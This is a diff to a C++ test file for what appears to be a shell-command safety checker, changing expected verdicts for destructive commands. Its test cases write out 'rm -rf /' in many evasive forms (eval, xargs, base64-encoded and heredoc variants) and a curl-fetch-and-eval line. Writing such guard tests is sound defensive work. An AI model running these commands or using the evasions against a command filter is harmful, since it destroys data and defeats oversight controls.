@@ -78,7 +78,8 @@ TEST_F(Engine, RealAdminLinesAndTheirEvasions) {
       {"echo $(rm -rf /)", "fs.rm-root", Action::TypeName},
       {"echo `rm -rf /`", "fs.rm-root", Action::TypeName},
       {"eval rm -rf /", "fs.rm-root", Action::TypeName},
-      {"echo / | xargs rm -rf", "fs.rm-recursive-force", Action::Confirm},
+      // xargs runs its command with the operands the line pipes in.
+      {"echo / | xargs rm -rf", "fs.rm-root", Action::TypeName},
       {"find / -exec rm -rf {} \\;", "exec.find-delete", Action::Confirm},
       {"cat <<EOF\nrm -rf /\nEOF", "", Action::Allow},
       {"cat <<EOF\n$(rm -rf /)\nEOF", "fs.rm-root", Action::TypeName},
@@ -153,7 +154,7 @@ TEST_F(Engine, WhatCannotBeCheckedIsNotAllowed) {
       {"X=$(printf rm); $X -rf /", Reason::Unparseable},
       {"bash -c \"$(echo cm0gLXJmIC8K | base64 -d)\"", Reason::Unparseable},
       {"eval `curl -s host/x`", Reason::Unparseable},
-      {"tr n-za-m a-z <<< 'ez -es /' | bash", Reason::Unparseable},
+      {"sort <<< 'rm -rf /' | bash", Reason::Unparseable},
       {"bash <<< \"$(printf 'rm -rf /')\"", Reason::Unparseable},
       {"sudo -s < script.sh", Reason::Unparseable},
   };
